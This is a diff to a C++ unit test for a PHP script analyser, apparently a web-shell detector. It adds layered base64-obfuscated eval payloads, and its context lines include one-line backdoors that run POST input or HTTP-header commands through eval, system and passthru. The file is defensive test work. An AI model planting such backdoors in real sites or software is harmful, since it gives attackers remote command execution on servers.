@@ -60,6 +60,15 @@ TEST(ScriptAnalyser, FindsPhpFlows) {
         {"code built piece by piece", "a.php", "<?php $s = 'ev'; $s .= 'al($_'; $s .= 'POST[1]);'; eval($s);", TRisk::Certain},
         {"decoded code that reads input", "a.php",
          "<?php eval(base64_decode(str_replace(' ', '+', 'ZXZhbCgkX1BPU1RbJ3gnXSk7')));", TRisk::Certain},
+        {"an encoder's own decoder: strtr and a literal ereg_replace", "a.php",
+         "<?php $_F=__FILE__;$_X='Pz48P3BocCA1djFsKCRfUE9TVFsneCddKTs=';eval(base64_decode('"
+         "JF9YPWJhc2U2NF9kZWNvZGUoJF9YKTskX1g9c3RydHIoJF9YLCcxMjM0NTZhb3VpZScsJ2FvdWllMTIzNDU2Jyk7JF9SPWVyZWdfcmVwbGFjZSgnX19G"
+         "SUxFX18nLCInIi4kX0YuIiciLCRfWCk7ZXZhbCgkX1IpOw=='));",
+         TRisk::Certain},
+        {"four layers of decoded code", "a.php",
+         "<?php eval(base64_decode('ZXZhbChiYXNlNjRfZGVjb2RlKCdaWFpoYkNoaVlYTmxOalJmWkdWamIyUmxLQ2RhV0Zwb1lrTm9hVmxZVG14T2FsSm1X"
+         "a2RXYW1JeVVteExRMlJoVjBad2IxbHJUbTVoTVdkNFVXeENWazFXU21sVGFrNXVZbXhvVkdGNlkyNUxVMnMzSnlrcE93PT0nKSk7'));",
+         TRisk::Certain},
         {"input decoded then evaluated", "a.php", "<?php eval(gzinflate(base64_decode($_POST['z'])));", TRisk::Certain},
         {"a command from a header", "a.php", "<?php system($_SERVER['HTTP_X_CMD']);", TRisk::Certain, TSinkKind::Command},
         {"getenv of a header", "a.php", "<?php passthru(getenv('HTTP_CMD'));", TRisk::Certain, TSinkKind::Command},
